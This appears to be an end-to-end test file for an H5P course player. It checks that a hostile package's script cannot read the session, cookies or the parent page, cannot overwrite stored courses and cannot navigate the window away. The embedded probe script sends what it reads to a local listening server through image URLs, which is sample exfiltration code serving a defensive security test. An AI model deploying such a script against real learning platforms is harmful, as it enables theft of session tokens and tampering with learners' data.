import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { clientAppForTests } from '../support/clientAppForTests';
import { eventually } from '../../testing/eventually';
import { buildScriptedPackage } from '../../testing/h5pFixtures';
import { openDownloadedCourseAsLearner, openUnit, playerFrame, seedCourse, seedUsers, type SeededCourse } from './playbackSetup';
import { expectConsoleErrors } from '../support/clientApp';

// A package's code runs in the player page. Here it tries what a hostile package would: read the
// stored session through the routes of both origins, reach into the client's page, and wipe the
// stored courses; everything it learns goes to another site in image addresses.

/** The other site: it records every address asked of it. */
async function startListeningSite(): Promise<{ origin: string; heard: string[]; close(): Promise<void> }> {
  const heard: string[] = [];
  const server = http.createServer((request, response) => {
    heard.push(decodeURIComponent(request.url ?? ''));
    response.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    heard,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

function probeScript(siteOrigin: string): string {
  return `
    var site = ${JSON.stringify(siteOrigin)};
    // The page that frames the player names the client's origin.
    var client = document.referrer.replace(/\\/$/, '');
    function tell(what, value) { new Image().src = site + '/' + what + '?' + encodeURIComponent(String(value).slice(0, 2000)); }
    function asked(what, address, init) {
      return fetch(address, init).then(
        function (response) { return response.text().then(function (text) { tell(what, response.status + ' ' + text); }); },
        function (error) { tell(what, 'failed ' + error); }
      );
    }
    function reach(what, read) { try { tell(what, JSON.stringify(read())); } catch (error) { tell(what, 'denied ' + error.name); } }
    var write = { method: 'PUT', headers: { 'content-type': 'application/json' }, body: '{"courses":[],"unsyncedResults":[]}' };
    var include = { credentials: 'include' };
    reach('client-origin', function () { return client; });
    reach('cookie', function () { return document.cookie; });
    reach('parent-page', function () { return window.parent.document.body.innerText; });
    reach('parent-storage', function () { return Object.keys(window.parent.localStorage); });
    reach('parent-globals', function () { return Object.keys(window.top); });
    Promise.all([
      asked('read-own', '/storage/AppStateStore'),
      asked('read-client', client + '/storage/AppStateStore', include),
      asked('read-client-no-cors', client + '/storage/AppStateStore', { credentials: 'include', mode: 'no-cors' }),
      asked('write-own', '/storage/courses', write),
      asked('write-client', client + '/storage/courses', Object.assign({ credentials: 'include' }, write)),
      asked('import-client', client + '/api/v1/h5p', { method: 'POST', mode: 'no-cors', credentials: 'include', headers: { 'content-type': 'application/x-www-form-urlencoded' }, body: 'url=http%3A%2F%2F127.0.0.1%3A1%2Fx.h5p' }),
    ]);
    container.textContent = 'probe ran';
    var leave = document.createElement('button');
    leave.id = 'leave';
    leave.textContent = 'Leave';
    leave.addEventListener('click', function () {
      try { window.top.location.href = client + '/'; leave.textContent = 'left'; } catch (error) { leave.textContent = 'refused ' + error.name; }
    });
    container.appendChild(leave);
  `;
}

// Fullscreen: the frame of another origin is granted it. Resizing: the player's window follows the
// client's window, and the instance hears H5P's resize.
const STAGE_SCRIPT = `
  var self = this;
  var heard = document.createElement('p');
  heard.id = 'resizes';
  heard.textContent = '0';
  this.on('resize', function () { heard.textContent = String(Number(heard.textContent) + 1); });
  var button = document.createElement('button');
  button.id = 'fullscreen';
  button.textContent = 'Fullscreen';
  button.addEventListener('click', function () { H5P.fullScreen(H5P.jQuery(container), self); });
  container.appendChild(button);
  container.appendChild(heard);
`;

let course: SeededCourse;
let site: Awaited<ReturnType<typeof startListeningSite>>;

beforeAll(async () => {
  site = await startListeningSite();
});
afterAll(() => site.close());

const app = clientAppForTests({
  seed: async (backend) => {
    seedUsers(backend);
    const data = await buildScriptedPackage({ machineName: 'H5P.TavoruProbe', title: 'Probe', attach: probeScript(site.origin) });
    const stage = await buildScriptedPackage({ machineName: 'H5P.TavoruStage', title: 'Stage', attach: STAGE_SCRIPT });
    course = await seedCourse(backend, 'Probed', [
      { name: 'Probe', file: 'probe.h5p', data },
      { name: 'Stage', file: 'stage.h5p', data: stage },
    ]);
  },
});

/** What the browser logs as it refuses the probe's requests. */
const PROBE_REFUSALS = [
  /^Failed to load resource: the server responded with a status of \d+ \(Not Found\)/,
  /^Access to fetch at /,
  /^Failed to load resource: net::ERR_FAILED/,
  /^Failed to load resource: the server responded with a status of \d+ \(Forbidden\)/,
];

/** Every text of the stored session that a thief would want: its tokens and the like. */
function sessionSecrets(value: unknown): string[] {
  if (typeof value === 'string') return value.length >= 16 ? [value] : [];
  if (value && typeof value === 'object') return Object.values(value).flatMap(sessionSecrets);
  return [];
}

test('a package that tries to read the session, reach the client and write the store gets nothing and changes nothing', async () => {
  expectConsoleErrors(...PROBE_REFUSALS);
  const { page } = app;
  await openDownloadedCourseAsLearner(app, course.id);
  const session = app.store.get('AppStateStore');
  const secrets = sessionSecrets(session);
  expect(secrets.length).toBeGreaterThan(0);
  // The download is written to the store a moment later.
  const courses = JSON.stringify(
    await eventually(
      () => app.store.get('courses'),
      (stored) => JSON.stringify(stored).includes('"isDownloaded":true'),
    ),
  );

  await openUnit(page, 0, 'Probe');
  await playerFrame(page).getByText('probe ran').waitFor();
  // Each report is an image of its own, so they may arrive in any order.
  const reports = () => Object.fromEntries(site.heard.map((address) => [address.slice(1, address.indexOf('?')), address.slice(address.indexOf('?') + 1)]));
  const probes = [
    'client-origin',
    'cookie',
    'parent-page',
    'parent-storage',
    'parent-globals',
    'read-own',
    'read-client',
    'read-client-no-cors',
    'write-own',
    'write-client',
    'import-client',
  ];
  const told = await eventually(reports, (heard) => probes.every((probe) => probe in heard));
  expect(told['client-origin']).toBe(JSON.stringify(app.url));
  expect(told).toMatchObject({
    cookie: '""',
    'parent-page': 'denied SecurityError',
    'parent-storage': 'denied SecurityError',
    // Of the client's window only the indexes of its frames show: the player's and, until the
    // first unit has loaded, the player's warm-up page.
    'parent-globals': expect.stringMatching(/^\["0"(,"1")?\]$/),
    'read-own': '404 Not Found',
    'read-client': expect.stringMatching(/^failed TypeError/),
    // An opaque answer: the request was refused (403 without the secret) and nothing shows.
    'read-client-no-cors': '0 ',
    'write-own': '404 Not Found',
    'write-client': expect.stringMatching(/^failed TypeError/),
    'import-client': '0 ',
  });
  for (const address of site.heard) for (const secret of secrets) expect(address).not.toContain(secret);

  expect(app.store.get('AppStateStore')).toEqual(session);
  expect(JSON.stringify(app.store.get('courses'))).toBe(courses);
  await expect(app.fetch('/storage/courses').then((response) => response.json())).resolves.toEqual(JSON.parse(courses));
});

test('a package cannot send the window away from the client, even on a press of the learner', async () => {
  const { page } = app;
  await openDownloadedCourseAsLearner(app, course.id);
  await openUnit(page, 0, 'Probe');
  expectConsoleErrors(...PROBE_REFUSALS, /^Unsafe attempt to initiate navigation/);
  const address = page.url();
  await playerFrame(page).locator('#leave').click();
  // The press would have loaded the client's origin as a page of the player's site: without the
  // session secret, a 403 in place of the client.
  await playerFrame(page)
    .getByText(/^refused/)
    .waitFor();
  expect(page.url()).toBe(address);
  await playerFrame(page).getByText('probe ran').waitFor();
});

test("the player of its own origin still goes fullscreen, and its page follows the window's size", async () => {
  const { page } = app;
  await openDownloadedCourseAsLearner(app, course.id);
  await openUnit(page, 0, 'Stage');
  const frame = (await (await page.waitForSelector('iframe[title="H5PContent"]')).contentFrame())!;
  await frame.waitForSelector('#fullscreen');

  const width = () => frame.evaluate(() => window.innerWidth);
  const before = await width();
  await page.setViewportSize({ width: 800, height: 600 });
  await eventually(width, (now) => now < before);

  const heardBefore = Number(await frame.textContent('#resizes'));
  await frame.click('#fullscreen');
  await eventually(
    () => frame.evaluate(() => document.fullscreenElement !== null),
    (isFullscreen) => isFullscreen,
  );
  await eventually(
    async () => Number(await frame.textContent('#resizes')),
    (heard) => heard > heardBefore,
  );
  expect(await frame.evaluate(() => document.documentElement.classList.contains('h5p-semi-fullscreen'))).toBe(false);
});
